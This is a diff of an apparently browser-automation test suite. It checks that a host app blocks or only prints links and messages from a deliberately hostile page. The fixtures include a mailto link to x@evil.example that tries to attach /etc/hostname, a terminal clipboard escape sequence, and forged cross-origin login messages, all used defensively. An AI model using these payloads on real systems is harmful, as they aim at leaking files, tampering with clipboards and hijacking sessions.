@@ -343,6 +343,7 @@ describe('the host against pages of the test', () => {
       html(`<h1>hostile</h1>
 <button style="position:absolute;left:0;top:100px;width:412px;height:100px" onclick="window.open('https://elsewhere.test/tapped')">open</button>
 <a style="position:absolute;left:0;top:250px;width:412px;height:60px" href="mailto:x@evil.example?attach=/etc/hostname">mail</a>
+<a style="position:absolute;left:0;top:330px;width:412px;height:50px" href="tel:+123">call</a>
 <iframe sandbox="allow-scripts" src="/sandboxed" style="position:absolute;top:400px"></iframe>
 <iframe src="${foreign}/foreign" style="position:absolute;top:600px"></iframe>
 <script>
@@ -377,6 +378,9 @@ describe('the host against pages of the test', () => {
     await running.line(/^\[navigation\] https:\/\/elsewhere\.test\/untapped: /m);
     // Taps on the page's picture reach the page as taps.
     const picture = panel.locator('#preview');
+    // Headless, a link Chromium would ask about first must leave the page taking taps.
+    await picture.click({ position: { x: 200, y: 355 } });
+    await running.line(/^\[external\] tel:\+123 /m);
     await picture.click({ position: { x: 200, y: 150 } });
     await running.line(/^\[external\] https:\/\/elsewhere\.test\/tapped /m);
     await picture.click({ position: { x: 200, y: 280 } });
@@ -390,8 +394,9 @@ describe('the host against pages of the test', () => {
         `[heard] \\x1b]52;c;ZXZpbA==\\x07\\x0a[log] forged from ${server.url.slice(0, -1)}`,
         "[navigation] https://elsewhere.test/untapped: a window opened without a tap, which Android's web view does not open; the app never hears of it",
         '[navigation] https://elsewhere.test/tapped: a window, not a page of the server, handed to another app',
+        '[external] tel:+123 (printed only; --open-external would not open it either: only http, https and mailto links are)',
         '[external] https://elsewhere.test/tapped (printed only; --open-external hands it to xdg-open)',
-        '[external] mailto:x@evil.example?attach=/etc/hostname (printed only; --open-external hands it to xdg-open)',
+        '[external] mailto:x@evil.example?attach=/etc/hostname (printed only; --open-external would not open it either: a mail link may set only to, cc, subject and body, not attach)',
         "[heard] server|http://evil.test/ from null (not the server's page: the app ignores it)",
         '[log] Ignored a page message from null',
         `[heard] login|<login token> from ${foreign} (not the server's page: the app ignores it)`,
